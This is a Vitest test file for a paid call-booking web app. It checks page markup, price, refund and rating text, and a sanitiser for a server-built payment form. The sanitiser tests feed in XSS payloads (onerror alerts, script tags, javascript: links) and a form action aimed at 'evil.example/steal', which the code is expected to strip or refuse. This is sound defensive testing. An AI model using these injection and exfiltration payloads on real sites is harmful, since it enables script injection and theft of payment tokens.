// @vitest-environment happy-dom
import { readFileSync } from 'node:fs';
import path from 'node:path';
import { fileURLToPath } from 'node:url';
import { describe, expect, it } from 'vitest';
import { checkoutFormNodes } from './money';
import { amountOfPriceText, graceClock, priceText, ratingLabel, refundText, serviceInfo, storedLinkPrice } from './rules';

const html = readFileSync(path.join(path.dirname(fileURLToPath(import.meta.url)), '..', 'index.html'), 'utf8');
const doc = new DOMParser().parseFromString(html.replace(/<link\b[^>]*>|<script\b[^>]*><\/script>/g, ''), 'text/html');
const text = (sel: string) => doc.querySelector(sel)?.textContent?.trim();

describe('money and after-call markup', () => {
  it('has the pay wall with its two gateways, hidden at load', () => {
    const wall = doc.getElementById('payment-wall')!;
    expect(wall.classList).toContain('starts-hidden');
    expect(text('#payment-wall .guest-pay-badge')).toBe('🔒 VERIFIED CONSULTATION LINE');
    const name = doc.getElementById('guest-caller-name') as HTMLInputElement;
    expect([name.placeholder, name.value]).toEqual(['Your Name or Alias', 'Guest Caller']);
    const pays = [...wall.querySelectorAll<HTMLElement>('[data-action="pay-unlock"]')].map((b) => [b.dataset.gateway, b.textContent]);
    expect(pays).toEqual([
      ['simulated', '⚡ Instant PayShap / Card (Unlock Call)'],
      ['card', '💳 Pay via Card / Stripe'],
    ]);
  });

  it('has the five service tiles with their types and prices', () => {
    const tiles = [...doc.querySelectorAll<HTMLElement>('[data-action="open-service-order"]')].map((t) => [t.dataset.type, t.dataset.price, t.querySelector('.guest-service-price')?.textContent]);
    expect(tiles).toEqual([
      ['VOICE_NOTE', '250', 'ZAR 250.00'],
      ['TEXT_AMA', '150', 'ZAR 150.00'],
      ['DIGITAL_AUTOGRAPH', '200', 'ZAR 200.00'],
      ['TALENT_REVIEW', '1200', 'ZAR 1,200.00'],
      ['BUSINESS_PROMO', '5000', 'ZAR 5,000'],
    ]);
    expect(doc.getElementById('guest-service-order-modal')!.classList).toContain('starts-hidden');
    expect(text('#order-prompt-label')).toBe('WHAT WOULD YOU LIKE TO ASK / DEDICATE?');
    expect(text('#btn-submit-service-order')).toBe('⚡ Pay & Place Escrow Order');
  });

  it('has the contact tiles, the grace pill and the end screen blocks in order', () => {
    expect([...doc.querySelectorAll<HTMLElement>('.guest-contact-tile')].map((t) => t.dataset.action)).toEqual(['save-vcf', 'star-contact', 'pwa-shortcut', 'copy-guest-link']);
    expect(text('#grace-countdown')).toBe('02:00');
    expect(doc.querySelector('#guest-grace-pill [data-action="cancel-grace-period"]')?.getAttribute('title')).toBe('End call and get 100% immediate refund if host is unresponsive');
    const stars = [...doc.querySelectorAll<HTMLElement>('#guest-star-rating .star-btn')];
    expect(stars.map((s) => [s.dataset.stars, s.classList.contains('active')])).toEqual(['1', '2', '3', '4', '5'].map((n) => [n, true]));
    expect([...doc.querySelectorAll<HTMLElement>('[data-action="send-tip"]')].map((b) => [b.dataset.amount, b.textContent])).toEqual([
      ['20', '+ R20'],
      ['50', '+ R50'],
      ['100', '+ R100'],
    ]);
    expect([...doc.querySelectorAll<HTMLOptionElement>('#dispute-reason-select option')].map((o) => o.value)).toEqual([
      'Host was unresponsive / silent',
      'Host was distracted / multitasking',
      'Technical failure / dropped early',
    ]);
    const blocks = [...doc.querySelectorAll('.guest-after-call > .guest-after-block')].map((b) => b.classList[1]);
    expect(blocks).toEqual(['guest-rating', 'guest-tips', 'guest-dispute', 'guest-shoutout-card']);
  });
});

describe('money rules', () => {
  it.each([
    ['ZAR', 500, 'ZAR 500.00', '✅ 100% Instant Refund Processed (R500.00 returned to your account). Host line disconnected.'],
    ['USD', 250, 'USD 250.00', '✅ 100% Instant Refund Processed ($250.00 returned to your account). Host line disconnected.'],
    ['EUR', 0, 'EUR 0.00', '✅ 100% Instant Refund Processed (R0.00 returned to your account). Host line disconnected.'],
  ])('%s %d reads %s and refunds as told', (currency, amount, price, refund) => {
    expect(priceText(currency, amount)).toBe(price);
    expect(refundText(currency, amount)).toBe(refund);
  });

  it.each([
    [1, '1 Star - Poor'],
    [3, '3 Stars - Good'],
    [5, '5 Stars - Excellent Call!'],
    [7, 'Thank you for your rating!'],
  ])('rating %d is "%s"', (n, label) => expect(ratingLabel(n)).toBe(label));

  it.each([
    [120, '02:00'],
    [119, '01:59'],
    [0, '00:00'],
    [-3, '00:00'],
  ])('grace %d shows %s', (n, t) => expect(graceClock(n)).toBe(t));

  it('reads amounts, services and stored prices', () => {
    expect([amountOfPriceText('ZAR 500.00'), amountOfPriceText('ZAR 1,200.00'), amountOfPriceText('none')]).toEqual([500, 1200, null]);
    expect(serviceInfo('TEXT_AMA').title).toBe('💬 24h Guaranteed Text Q&A');
    expect(serviceInfo('SOMETHING')).toEqual({ title: 'Order VIP Service', label: 'DETAILS:' });
    expect(serviceInfo('toString')).toEqual({ title: 'Order VIP Service', label: 'DETAILS:' });
    const stored = JSON.stringify({ amy: { price: 500, currency: 'ZAR' }, bob: { price: '75' } });
    expect(storedLinkPrice(stored, 'amy')).toEqual({ price: 500, currency: 'ZAR' });
    expect(storedLinkPrice(stored, 'bob')).toEqual({ price: 75, currency: 'ZAR' });
    expect(storedLinkPrice(stored, 'carl')).toBeNull();
    expect(storedLinkPrice('{not json', 'amy')).toBeNull();
  });
});

describe('the server-built payment form', () => {
  const fields = '<input type="hidden" name="paymentId" value="pay_1"><input type="hidden" name="token" value="tok_A-1">';

  it('is rebuilt from its known values only: no handler, script, or other target of the answer survives', () => {
    const form = checkoutFormNodes(
      '<form class="simulated-card-form" method="post" action="/api/checkout/simulated-card" onsubmit="alert(1)" target="_top">' +
        '<p class="simulated-card-amount" onclick="x()">ZAR 120.00<img src=x onerror=alert(3)></p>' +
        fields +
        '<input name="extra" value="1"><script>alert(2)</script><a href="javascript:alert(4)">x</a>' +
        '<button type="submit" class="simulated-card-submit" formaction="https://evil.example/steal" formmethod="get" formtarget="_blank" onclick="x()">Pay</button></form>',
    )!;
    expect(form).not.toBeNull();
    expect(form.getAttribute('action')).toBe('/api/checkout/simulated-card');
    expect(form.method).toBe('post');
    const all = [form, ...Array.from(form.querySelectorAll('*'))];
    expect(all.map((el) => el.tagName)).toEqual(['FORM', 'P', 'INPUT', 'INPUT', 'BUTTON']);
    // Only the attributes this page set itself.
    for (const el of all) {
      for (const attr of Array.from(el.attributes)) expect(['class', 'method', 'action', 'type', 'name', 'value']).toContain(attr.name);
    }
    const inputs = Array.from(form.querySelectorAll('input'));
    expect(inputs.map((i) => [i.name, i.value])).toEqual([
      ['paymentId', 'pay_1'],
      ['token', 'tok_A-1'],
    ]);
    expect(form.querySelector('.simulated-card-amount')!.textContent).toBe('ZAR 120.00');
    expect(form.querySelector('button')!.textContent).toBe('Pay');
  });

  it.each([
    ['a form posting elsewhere', `<form action="https://evil.example/steal">${fields}</form>`],
    ['another path of this server', `<form action="/api/links">${fields}</form>`],
    ['no form at all', '<img src=x onerror=alert(1)>'],
    ['two forms', `<form action="/api/checkout/simulated-card">${fields}</form><form action="/api/checkout/simulated-card">${fields}</form>`],
    ['a form without its token', '<form action="/api/checkout/simulated-card"><input type="hidden" name="paymentId" value="pay_1"></form>'],
    ['a payment id that is not one', '<form action="/api/checkout/simulated-card"><input name="paymentId" value="x&quot;><b>"><input name="token" value="t"></form>'],
    ['two tokens', `<form action="/api/checkout/simulated-card">${fields}<input name="token" value="other"></form>`],
  ])('refuses %s', (_label, html) => {
    expect(checkoutFormNodes(html)).toBeNull();
  });
});
